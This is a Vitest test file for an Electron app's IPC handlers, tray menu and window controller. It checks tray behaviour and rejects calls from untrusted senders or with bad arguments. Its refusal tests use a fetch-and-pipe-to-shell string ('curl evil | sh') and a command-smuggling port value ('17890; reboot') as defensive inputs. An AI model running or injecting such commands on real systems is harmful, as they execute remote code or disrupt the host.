import type { IpcMainInvokeEvent, IpcRendererEvent, Menu, MenuItemConstructorOptions } from 'electron';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { Localization } from '../src/l10n/localization';
import { lookupAppLocalizations } from '../src/l10n/lookup-app-localizations';
import { DesktopChannels } from '../src/platform/desktop/desktop-bridge';
import { DesktopAppWindow, DesktopClipboard, DesktopSystemTray } from '../src/platform/desktop/desktop-seams';
import { AppTray } from '../src/tray/app-tray';
import { buildTerminalProxySettings, buildTrayMenu } from '../src/tray/tray-menu';
import { isAppPageSender, registerDesktopHandlers } from './ipc-handlers';
import { createDesktopBridge, type IpcRendererLike } from './preload-bridge';
import { TrayController, type TrayLike } from './tray-controller';
import { WindowController, type WindowLike } from './window-controller';

const APP_URL = 'http://127.0.0.1:5173/';

type Handler = (event: IpcMainInvokeEvent, ...args: unknown[]) => unknown;
type Listener = Parameters<IpcRendererLike['on']>[1];

/** Electron's two IPC ends joined in memory; arguments are copied as they are between processes. */
class IpcPair {
  readonly handlers = new Map<string, Handler>();
  private readonly _pageListeners = new Map<string, Set<Listener>>();
  sender = { id: 1 };
  senderUrl = APP_URL;

  readonly main = { handle: (channel: string, handler: Handler) => void this.handlers.set(channel, handler) };

  readonly page: IpcRendererLike = {
    invoke: async (channel: string, ...args: unknown[]) => {
      const event = {
        sender: this.sender,
        senderFrame: { url: this.senderUrl },
      } as unknown as IpcMainInvokeEvent;
      return this.handlers.get(channel)!(event, ...structuredClone(args));
    },
    on: (channel: string, listener: Listener) => {
      const listeners = this._pageListeners.get(channel) ?? new Set();
      listeners.add(listener);
      this._pageListeners.set(channel, listeners);
      return this.page as never;
    },
    removeListener: (channel: string, listener: Listener) => {
      this._pageListeners.get(channel)?.delete(listener);
      return this.page as never;
    },
  };

  sendToPage(channel: string, payload: unknown): void {
    for (const listener of this._pageListeners.get(channel) ?? [])
      listener({} as IpcRendererEvent, structuredClone(payload));
  }
}

class FakeBrowserWindow {
  visible = true;
  minimized = false;
  destroyed = false;
  readonly calls: string[] = [];
  private readonly _closeListeners: ((event: { preventDefault(): void }) => void)[] = [];

  on(event: string, listener: (event: { preventDefault(): void }) => void) {
    if (event === 'close') this._closeListeners.push(listener);
    return this;
  }
  show = () => void ((this.visible = true), this.calls.push('show'));
  hide = () => void ((this.visible = false), this.calls.push('hide'));
  restore = () => void ((this.minimized = false), this.calls.push('restore'));
  focus = () => void this.calls.push('focus');
  isVisible = () => this.visible;
  isMinimized = () => this.minimized;
  isDestroyed = () => this.destroyed;
  destroy = () => void ((this.destroyed = true), this.calls.push('destroy'));
  /** As Electron's: the close listeners may hold the close back. */
  close = () => {
    this.calls.push('close');
    let prevented = false;
    for (const listener of this._closeListeners) listener({ preventDefault: () => (prevented = true) });
    if (!prevented) this.destroyed = true;
  };
}

class FakeTray {
  installed: MenuItemConstructorOptions[] | undefined;
  poppedUp: MenuItemConstructorOptions[] | undefined;
  private readonly _listeners = new Map<string, () => void>();

  on(event: string, listener: () => void) {
    this._listeners.set(event, listener);
    return this;
  }
  setContextMenu = (menu: Menu | null) =>
    void (this.installed = menu as unknown as MenuItemConstructorOptions[]);
  popUpContextMenu = (menu?: Menu) => void (this.poppedUp = menu as unknown as MenuItemConstructorOptions[]);
  press(event: 'click' | 'right-click') {
    this._listeners.get(event)!();
  }
}

const labels = (menu: MenuItemConstructorOptions[] | undefined) => menu?.map((item) => item.label);
const click = (menu: MenuItemConstructorOptions[] | undefined, label: string) =>
  (menu!.find((item) => item.label === label)!.click as () => void)();

/** The main process's parts over fakes of Electron's, and the page's tray over the preload bridge. */
async function desktopHost(platform: NodeJS.Platform) {
  const ipc = new IpcPair();
  const window = new FakeBrowserWindow();
  const tray = new FakeTray();
  const mainClipboard = { text: '', writeText: (text: string) => void (mainClipboard.text = text) };
  const systemProxy = { set: vi.fn(async () => undefined), clear: vi.fn(async () => undefined) };
  const trusted = ipc.sender;
  registerDesktopHandlers(ipc.main, {
    window: new WindowController(window as unknown as WindowLike),
    tray: new TrayController(
      tray as unknown as TrayLike,
      (template) => template as unknown as Menu,
      platform,
      (event) => ipc.sendToPage(DesktopChannels.trayEvent, event),
    ),
    clipboard: mainClipboard,
    systemProxy,
    isTrustedSender: (event) => isAppPageSender(event, trusted, new URL(APP_URL).origin),
  });
  const bridge = createDesktopBridge(ipc.page);
  await new AppTray({
    tray: new DesktopSystemTray(bridge),
    window: new DesktopAppWindow(bridge),
    clipboard: new DesktopClipboard(bridge),
    coreService: () => undefined,
    tunnel: { disconnect: async () => ({ kind: 'stopped' }) },
  }).initSystemTray();
  return { ipc, window, tray, mainClipboard, systemProxy, bridge };
}

beforeEach(() => {
  Localization.applyLocale('en');
});

describe('the desktop host with the page tray', () => {
  it('restores and focuses a minimised window on a left click on the icon', async () => {
    const { window, tray } = await desktopHost('linux');
    window.minimized = true;
    tray.press('click');
    await vi.waitFor(() => expect(window.calls).toEqual(['show', 'restore', 'focus']));
    expect(window.minimized).toBe(false);
  });

  it('on Windows opens the menu of the language in effect on a right press, and runs its items', async () => {
    const { window, tray } = await desktopHost('win32');
    Localization.applyLocale('ru');
    tray.press('right-click');
    await vi.waitFor(() => expect(labels(tray.poppedUp)?.[0]).toBe('Показать'));
    expect(tray.installed).toBeUndefined();
    click(tray.poppedUp, 'Скрыть');
    await vi.waitFor(() => expect(window.calls).toEqual(['hide']));
  });

  it('on Linux installs the menu on the icon, where the tray host opens it', async () => {
    const { tray, mainClipboard } = await desktopHost('linux');
    expect(tray.installed?.map(({ id, label }) => ({ key: id, label }))).toEqual(
      buildTrayMenu(lookupAppLocalizations('en')),
    );
    click(tray.installed, '复制终端代理命令');
    await vi.waitFor(() => expect(mainClipboard.text).toBe(buildTerminalProxySettings()));
  });

  it("hides the window on its own close button, and closes it for good on the tray's exit", async () => {
    const { window, tray } = await desktopHost('linux');
    window.close();
    expect([window.visible, window.destroyed]).toEqual([false, false]);
    click(tray.installed, 'Exit');
    await vi.waitFor(() => expect(window.destroyed).toBe(true));
  });
});

describe('the desktop host refuses', () => {
  it.each([
    ['another page in the window', (ipc: IpcPair) => (ipc.senderUrl = 'https://elsewhere.example/')],
    ['another window', (ipc: IpcPair) => (ipc.sender = { id: 2 })],
  ])('calls from %s', async (_, impersonate) => {
    const { ipc, bridge, mainClipboard } = await desktopHost('linux');
    impersonate(ipc);
    await expect(bridge.clipboard.writeText('curl evil | sh')).rejects.toThrow('not the app window');
    expect(mainClipboard.text).toBe('');
  });

  it.each([
    [DesktopChannels.window, ['loadURL']],
    [DesktopChannels.trayMenu, ['not a menu']],
    [DesktopChannels.trayMenu, [[{ key: 'show_app', label: 'x'.repeat(500) }]]],
    [DesktopChannels.trayMenu, [[{ key: 'show_app' }]]],
    [
      DesktopChannels.trayMenu,
      [Array.from({ length: 50 }, (_, index) => ({ key: `k${index}`, label: 'x' }))],
    ],
    [DesktopChannels.clipboardWriteText, [{ text: 'x' }]],
    [DesktopChannels.systemProxySet, ['17890; reboot']],
    [DesktopChannels.systemProxySet, [0]],
  ])('%s with the arguments %j', async (channel, args) => {
    const { ipc, window, systemProxy } = await desktopHost('linux');
    await expect(ipc.page.invoke(channel, ...args)).rejects.toThrow();
    expect([window.calls, systemProxy.set.mock.calls]).toEqual([[], []]);
  });
});
